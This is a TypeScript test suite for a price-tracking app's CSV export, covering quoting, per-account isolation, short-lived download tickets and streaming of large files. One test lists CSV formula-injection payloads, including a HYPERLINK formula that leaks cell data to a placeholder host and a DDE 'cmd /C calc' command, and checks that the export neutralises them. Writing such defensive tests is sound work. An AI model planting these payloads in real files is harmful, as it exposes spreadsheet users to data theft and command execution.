import { request } from 'node:http';
import type { AddressInfo } from 'node:net';

import { afterAll, beforeAll, describe, expect, it } from 'vitest';

import { type AppDePrueba, crearAppDePrueba } from '../../test/app_de_prueba.js';
import { capturaManual, categoriaLlamada } from '../../test/capturas.js';

const FILAS = 100_000;

const escapar = (texto: string) => texto.replace(/[.*+?^${}()|[\]\\]/g, '\\$&');

describe('Descargar mis precios', () => {
  let t: AppDePrueba;

  beforeAll(async () => {
    t = await crearAppDePrueba();
  });
  afterAll(() => t.cerrar());

  const descargar = (token: string) =>
    t.pedir(token, { method: 'GET', url: '/price-entries/export.csv' });

  it('da un CSV UTF-8 con cabecera de los precios propios, con las comas y comillas citadas', async () => {
    const token = await t.cuenta();
    const otra = await t.cuenta();
    const arroz = await categoriaLlamada(t, token, 'Arroz');
    const primera = await capturaManual(t, token, {
      categoria_id: arroz.id,
      precio: 32.5,
      contenido_total: 900,
      tienda: 'Soriana, "Centro" Mérida',
      codigo_barras: '7501234567890',
    });
    await capturaManual(t, token, { categoria_id: arroz.id, precio: 25, contenido_total: 1000 });
    await capturaManual(t, otra, {
      categoria_id: arroz.id,
      precio: 1,
      contenido_total: 1000,
      tienda: 'Ajena',
    });

    const respuesta = await descargar(token);
    expect(respuesta.statusCode).toBe(200);
    expect(respuesta.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(respuesta.headers['content-disposition']).toBe('attachment; filename="mis-precios.csv"');
    const [cabecera, ...filas] = respuesta.body.trimEnd().split('\r\n');
    expect(cabecera).toBe(
      'fecha,tienda,producto,marca,contenido,unidad,precio,rendimiento,codigo_barras',
    );
    expect(primera.id).toBeGreaterThan(0);
    expect(filas).toEqual([
      expect.stringMatching(/^\d{4}-\d\d-\d\dT[\d:.]+Z,/),
      expect.stringMatching(/^[^,]+,,Paquete de 1000,,1000,gramos,25\.00,40\.0000,$/),
    ]);
    expect(filas[0]?.slice(filas[0].indexOf(',') + 1)).toBe(
      `"Soriana, ""Centro"" Mérida",Paquete de 900,,900,gramos,32.50,27.6923,7501234567890`,
    );
    expect(respuesta.body).not.toContain('Ajena');
  });

  it('un navegador la abre con un boleto de un minuto, que no sirve para otra cosa ni a otra cuenta', async () => {
    const token = await t.cuenta();
    const otra = await t.cuenta();
    const arroz = await categoriaLlamada(t, token, 'Arroz');
    await capturaManual(t, token, {
      categoria_id: arroz.id,
      precio: 32.5,
      contenido_total: 900,
      tienda: 'Propia',
    });
    await capturaManual(t, otra, { categoria_id: arroz.id, precio: 1, contenido_total: 900 });
    const boletoDe = async (quien: string, url: string) =>
      (await t.pedir(quien, { method: 'POST', url })).json<{ boleto: string }>().boleto;
    const abrir = (url: string) => t.app.inject({ method: 'GET', url });

    const boleto = await boletoDe(token, '/price-entries/export/ticket');
    const descarga = await abrir(`/price-entries/export.csv?boleto=${encodeURIComponent(boleto)}`);
    expect(descarga.statusCode).toBe(200);
    expect(descarga.headers['cache-control']).toBe('no-store');
    expect(descarga.body).toContain(',Propia,');
    expect(descarga.body.trimEnd().split('\r\n')).toHaveLength(2);

    const lista = (
      await t.pedir(token, { method: 'POST', url: '/shopping-lists/', payload: { nombre: 'L' } })
    ).json<{ id: number }>().id;
    const deLaLista = await boletoDe(token, `/shopping-lists/${lista}/events/ticket`);
    for (const ajeno of [deLaLista, `${boleto.slice(0, -2)}xx`, 'basura']) {
      const negada = await abrir(`/price-entries/export.csv?boleto=${encodeURIComponent(ajeno)}`);
      expect(negada.statusCode).toBe(401);
    }
    // And a download ticket opens no list's changes.
    const flujo = await abrir(
      `/shopping-lists/${lista}/events?boleto=${encodeURIComponent(boleto)}`,
    );
    expect(flujo.statusCode).toBe(401);
    expect((await abrir('/price-entries/export.csv')).statusCode).toBe(401);
    expect(
      (await t.app.inject({ method: 'POST', url: '/price-entries/export/ticket' })).statusCode,
    ).toBe(401);
  });

  // What a spreadsheet would run as a formula when the file is opened, typed as a store or a name.
  it.each([
    [
      '=HYPERLINK("http://x.example/?"&A1,"Ver")',
      `"'=HYPERLINK(""http://x.example/?""&A1,""Ver"")"`,
    ],
    ['+1+cmd|" /C calc"!A0', `"'+1+cmd|"" /C calc""!A0"`],
    ['-2+3', "'-2+3"],
    ['@SUMA(1;2)', "'@SUMA(1;2)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', `"'\r=1+1"`],
  ])('el texto %j sale como texto, no como fórmula', async (hostil, esperado) => {
    const token = await t.cuenta();
    const arroz = await categoriaLlamada(t, token, 'Arroz');
    const entrada = await capturaManual(t, token, {
      categoria_id: arroz.id,
      precio: 20,
      contenido_total: 500,
      tienda: hostil,
      marca: hostil,
      nombre_presentacion: hostil,
    });
    // Forms trim what is typed, but catalogue data also comes from imports: the stored text as is.
    const db = t.abrirBase();
    try {
      await db
        .updateTable('price_entries')
        .set({ tienda: hostil })
        .where('id', '=', entrada.id)
        .execute();
      await db
        .updateTable('productos')
        .set({ marca: hostil, nombre_presentacion: hostil })
        .where('id', '=', entrada.product_id)
        .execute();
    } finally {
      await db.destroy();
    }
    const cuerpo = (await descargar(token)).body;
    const fila = cuerpo.slice(cuerpo.indexOf('\r\n') + 2, -2);
    // The figures are ours and stay numbers; the date is ours too.
    expect(fila).toMatch(
      new RegExp(
        `^[^,]+,${[esperado, esperado, esperado].map(escapar).join(',')},500,gramos,20\\.00,25\\.0000,$`,
      ),
    );
  });

  it(`envía ${FILAS.toLocaleString('es-MX')} filas por partes, sin juntarlas antes`, async () => {
    const token = await t.cuenta();
    const arroz = await categoriaLlamada(t, token, 'Arroz');
    const una = await capturaManual(t, token, {
      categoria_id: arroz.id,
      precio: 10,
      contenido_total: 500,
    });
    const db = t.abrirBase();
    try {
      const fila = await db
        .selectFrom('price_entries')
        .select([
          'usuario_id',
          'product_id',
          'categoria_id',
          'tienda',
          'precio',
          'contenido_total',
          'rendimiento',
          'metodo_resolucion',
          'origen_captura',
          'shopping_list_item_id',
          'fecha',
        ])
        .where('id', '=', una.id)
        .executeTakeFirstOrThrow();
      for (let hechas = 1; hechas < FILAS; hechas += 1000) {
        const cuantas = Math.min(1000, FILAS - hechas);
        await db
          .insertInto('price_entries')
          .values(Array.from({ length: cuantas }, () => fila))
          .execute();
      }
    } finally {
      await db.destroy();
    }

    // Over a real socket, as a phone downloads it: the body must come in many pieces.
    await t.app.listen({ port: 0, host: '127.0.0.1' });
    const { port } = t.app.server.address() as AddressInfo;
    const { lineas, trozos } = await new Promise<{ lineas: number; trozos: number }>(
      (resolver, rechazar) => {
        const peticion = request(
          {
            host: '127.0.0.1',
            port,
            path: '/price-entries/export.csv',
            headers: { authorization: `Bearer ${token}` },
          },
          (respuesta) => {
            let lineas = 0;
            let trozos = 0;
            respuesta.on('data', (trozo: Buffer) => {
              trozos += 1;
              for (const byte of trozo) if (byte === 10) lineas += 1;
            });
            respuesta.on('end', () => resolver({ lineas, trozos }));
            respuesta.on('error', rechazar);
          },
        );
        peticion.on('error', rechazar);
        peticion.end();
      },
    );
    expect(lineas).toBe(FILAS + 1);
    expect(trozos).toBeGreaterThanOrEqual(FILAS / 1000);
  }, 120_000);
});
